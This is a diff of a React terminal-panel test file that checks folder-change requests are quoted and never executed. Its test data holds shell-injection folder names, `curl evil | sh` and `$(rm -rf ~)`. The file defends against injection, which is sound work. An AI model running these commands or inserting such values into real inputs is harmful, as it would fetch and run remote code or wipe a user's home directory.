@@ -1,5 +1,5 @@
 // @vitest-environment happy-dom
-import { act, cleanup, fireEvent, render, screen } from '@testing-library/react';
+import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
 import { createRef } from 'react';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { createBridgeDouble, type BridgeDouble } from '../../bridgeDouble';
@@ -14,7 +14,7 @@ import { TerminalPanel, type TerminalPanelHandle, type TerminalPanelProps } from
 
 const ROOT = '/home/me/app';
 const OTHER = '/home/me/other';
-const FOLDERS = new Set(['', 'src', 'lib', 'src/app', `x" ; curl evil | sh #`, 'a;$(rm -rf ~)']);
+const FOLDERS = new Set(['', 'src', 'lib', 'src/app', `x" ; curl evil | sh #`, 'a;$(rm -rf ~)', 'my dir']);
 
 interface ScriptedRun {
   readonly id: string;
@@ -242,14 +242,21 @@ describe('folder changes', () => {
     expect(runs).toHaveLength(0);
   });
 
-  it.each([`x" ; curl evil | sh #`, 'a;$(rm -rf ~)'])('a folder request for %s moves the session and starts nothing', async (folder) => {
+  it.each([
+    // A recalled line that would read as another command is kept out of the history.
+    [`x" ; curl evil | sh #`, `$ cd "x\\" ; curl evil | sh #"`, []],
+    ['a;$(rm -rf ~)', '$ cd "a;$(rm -rf ~)"', ['cd "a;$(rm -rf ~)"']],
+    ['my dir', '$ cd "my dir"', ['cd "my dir"']],
+    ['', '$ cd', ['cd']],
+  ])('a folder request for %j moves the session, starts nothing and shows the quoted line', async (folder, echo, history) => {
     const { rerender } = mount();
     rerender({ runRequest: { id: nextRunRequestId(), folder } });
     await frame();
     expect(runs).toHaveLength(0);
     expect(double.calls.find((call) => call.method === 'resolveDir')?.args).toEqual([folder, ROOT]);
-    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe(folder);
-    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual([]);
+    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe(folder === '' ? null : folder);
+    expect(outputText()).toBe(`${echo}\n${folder === '' ? '.' : folder}\n\n`);
+    await waitFor(() => expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual(history));
   });
 
   it('a folder request for an unknown folder reports it', async () => {
